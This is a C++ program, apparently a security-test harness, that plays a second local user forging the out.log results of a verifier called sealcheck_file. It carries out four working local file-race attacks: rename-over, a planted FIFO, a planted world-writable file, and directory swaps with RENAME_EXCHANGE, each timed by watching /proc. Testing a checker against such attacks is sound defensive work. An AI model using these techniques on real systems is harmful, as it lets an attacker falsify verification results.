// A second user on the machine who wants a forged log to pass: run under another user id than the person who
// checks the log, for a bounded time, it tries to put its own result lines where the checking program reads the
// verifier's. It never holds the charger's key; all it has is a forged out.log (FORGED) that says ",OK" for
// every forged record. Every user sees which processes run, so it knows when the verifier sealcheck_file ends.
//
//   exchange_attacker MODE FOLDER FORGED SECONDS
//
//   rename-after  FOLDER is the checking program's working folder, others may write to it: the moment a
//                 verifier ends, a forged out.log is renamed over the one it wrote; between verifiers a
//                 storm of renames keeps out.log forged
//   fifo          FOLDER is a sticky folder: a pipe of the attacker's stands at out.log, held open at both
//                 ends, so that the verifier writes into it without waiting and the reader that comes after
//                 the verifier ends reads the forged lines
//   planted-file  FOLDER is a sticky folder: out.log is the attacker's own file, writable by all, which the
//                 checking program cannot remove; the verifier writes into it, and it is rewritten forged all
//                 the time, and at once when a verifier ends
//   swap          FOLDER is a shared TMPDIR without the sticky bit: every sealreport-* folder there swaps
//                 names with a folder of the attacker's holding the forged out.log, over and over, so that at
//                 any moment half of them stand under the other's name, and at once when a verifier ends
//
// When its time is up, or on SIGTERM, it prints "acted N" (how often it put its forgery or its pipe in place) and
// exits 0.

#include <cerrno>
#include <chrono>
#include <csignal>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <iterator>
#include <set>
#include <string>
#include <vector>

#include <dirent.h>
#include <fcntl.h>
#include <linux/fs.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <unistd.h>

namespace {

using Clock = std::chrono::steady_clock;

volatile std::sig_atomic_t stopped = 0;

extern "C" void stop(int) {
    stopped = 1;
}

bool goOn(Clock::time_point end) {
    return stopped == 0 && Clock::now() < end;
}

std::string readAll(const std::string &path) {
    std::ifstream in(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

bool writeAll(int fd, const std::string &bytes) {
    std::size_t done = 0;
    while (done < bytes.size()) {
        const ssize_t n = ::write(fd, bytes.data() + done, bytes.size() - done);
        if (n < 0 && errno == EINTR)
            continue;
        if (n <= 0)
            return false;
        done += static_cast<std::size_t>(n);
    }
    return true;
}

bool writeFile(const std::string &path, const std::string &bytes, mode_t mode) {
    const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_NOFOLLOW, mode);
    if (fd < 0)
        return false;
    const bool written = writeAll(fd, bytes);
    ::fchmod(fd, mode);
    ::close(fd);
    return written;
}

// The process ids of the running verifiers, whoever runs them.
std::set<int> runningVerifiers() {
    std::set<int> found;
    DIR *proc = ::opendir("/proc");
    if (proc == nullptr)
        return found;
    while (const dirent *entry = ::readdir(proc)) {
        const int pid = std::atoi(entry->d_name);
        if (pid <= 0)
            continue;
        char comm[64] = "";
        const std::string path = std::string("/proc/") + entry->d_name + "/comm";
        const int fd = ::open(path.c_str(), O_RDONLY);
        if (fd < 0)
            continue;
        const ssize_t n = ::read(fd, comm, sizeof comm - 1);
        ::close(fd);
        if (n > 0 && std::strncmp(comm, "sealcheck_file", 14) == 0)
            found.insert(pid);
    }
    ::closedir(proc);
    return found;
}

// Tells when a verifier that was seen running has ended.
class VerifierWatch {
public:
    // Whether a verifier seen before has gone since the last call.
    bool oneEnded() {
        const std::set<int> now = runningVerifiers();
        bool ended = false;
        for (const int pid : m_seen)
            ended = ended || now.count(pid) == 0;
        m_seen = now;
        return ended;
    }

private:
    std::set<int> m_seen;
};

int renameAfter(const std::string &folder, const std::string &forged, Clock::time_point end) {
    int acted = 0;
    VerifierWatch watch;
    const std::string outLog = folder + "/out.log";
    for (unsigned n = 0; goOn(end); ++n) {
        const std::string staged = folder + "/.forged-" + std::to_string(::getpid()) + "-" + std::to_string(n % 4);
        if (!writeFile(staged, forged, 0644))
            continue;
        // Right after a verifier ended, and between verifiers all the time.
        if (watch.oneEnded() || n % 8 == 0)
            if (::rename(staged.c_str(), outLog.c_str()) == 0)
                ++acted;
        ::unlink(staged.c_str());
    }
    return acted;
}

int fifo(const std::string &folder, const std::string &forged, Clock::time_point end) {
    int acted = 0;
    VerifierWatch watch;
    const std::string outLog = folder + "/out.log";
    int held = -1;
    char drain[65536];
    while (goOn(end)) {
        if (held < 0) {
            ::unlink(outLog.c_str());
            if (::mkfifo(outLog.c_str(), 0666) != 0) {
                ::usleep(200);
                continue;
            }
            ::chmod(outLog.c_str(), 0666);
            held = ::open(outLog.c_str(), O_RDWR | O_NONBLOCK);
            if (held < 0)
                continue;
            ++acted;
        }
        // What the verifier writes is read away, so it never blocks.
        while (::read(held, drain, sizeof drain) > 0) {
        }
        if (watch.oneEnded()) {
            while (::read(held, drain, sizeof drain) > 0) {
            }
            // The forged lines wait in the pipe; closing this end gives the reader its end of file after them.
            if (writeAll(held, forged))
                ++acted;
            ::usleep(20'000);
            ::close(held);
            held = -1;
        }
        ::usleep(100);
    }
    if (held >= 0)
        ::close(held);
    ::unlink(outLog.c_str());
    return acted;
}

int plantedFile(const std::string &folder, const std::string &forged, Clock::time_point end) {
    int acted = 0;
    VerifierWatch watch;
    const std::string outLog = folder + "/out.log";
    for (unsigned n = 0; goOn(end); ++n) {
        struct stat info;
        if (::lstat(outLog.c_str(), &info) != 0 || info.st_uid != ::geteuid())
            writeFile(outLog, "", 0666);
        if ((watch.oneEnded() || n % 4 == 0) && writeFile(outLog, forged, 0666))
            ++acted;
        ::usleep(100);
    }
    ::unlink(outLog.c_str());
    return acted;
}

int swap(const std::string &folder, const std::string &forged, Clock::time_point end) {
    int acted = 0;
    VerifierWatch watch;
    const std::string decoy = folder + "/decoy-" + std::to_string(::getpid());
    ::mkdir(decoy.c_str(), 0755);
    writeFile(decoy + "/out.log", forged, 0644);
    for (unsigned n = 0; goOn(end); ++n) {
        if (!watch.oneEnded() && n % 4 != 0) {
            ::usleep(50);
            continue;
        }
        DIR *dir = ::opendir(folder.c_str());
        if (dir == nullptr)
            continue;
        std::vector<std::string> targets;
        while (const dirent *entry = ::readdir(dir))
            if (std::strncmp(entry->d_name, "sealreport-", 11) == 0)
                targets.push_back(folder + "/" + entry->d_name);
        ::closedir(dir);
        // Each exchange puts the other folder under the name the last one took from it: the names go back and
        // forth.
        for (const std::string &target : targets)
            if (::syscall(SYS_renameat2, AT_FDCWD, decoy.c_str(), AT_FDCWD, target.c_str(), RENAME_EXCHANGE) == 0)
                ++acted;
    }
    return acted;
}

} // namespace

int main(int argc, char *argv[]) {
    if (argc != 5) {
        std::fputs("usage: exchange_attacker rename-after|fifo|planted-file|swap FOLDER FORGED SECONDS\n", stderr);
        return 2;
    }
    struct sigaction action {};
    action.sa_handler = stop;
    ::sigaction(SIGTERM, &action, nullptr);
    const std::string mode = argv[1];
    const std::string folder = argv[2];
    const std::string forged = readAll(argv[3]);
    const Clock::time_point end = Clock::now() + std::chrono::seconds(std::atoi(argv[4]));
    int acted = 0;
    if (mode == "rename-after")
        acted = renameAfter(folder, forged, end);
    else if (mode == "fifo")
        acted = fifo(folder, forged, end);
    else if (mode == "planted-file")
        acted = plantedFile(folder, forged, end);
    else if (mode == "swap")
        acted = swap(folder, forged, end);
    else
        return 2;
    std::printf("acted %d\n", acted);
    return 0;
}
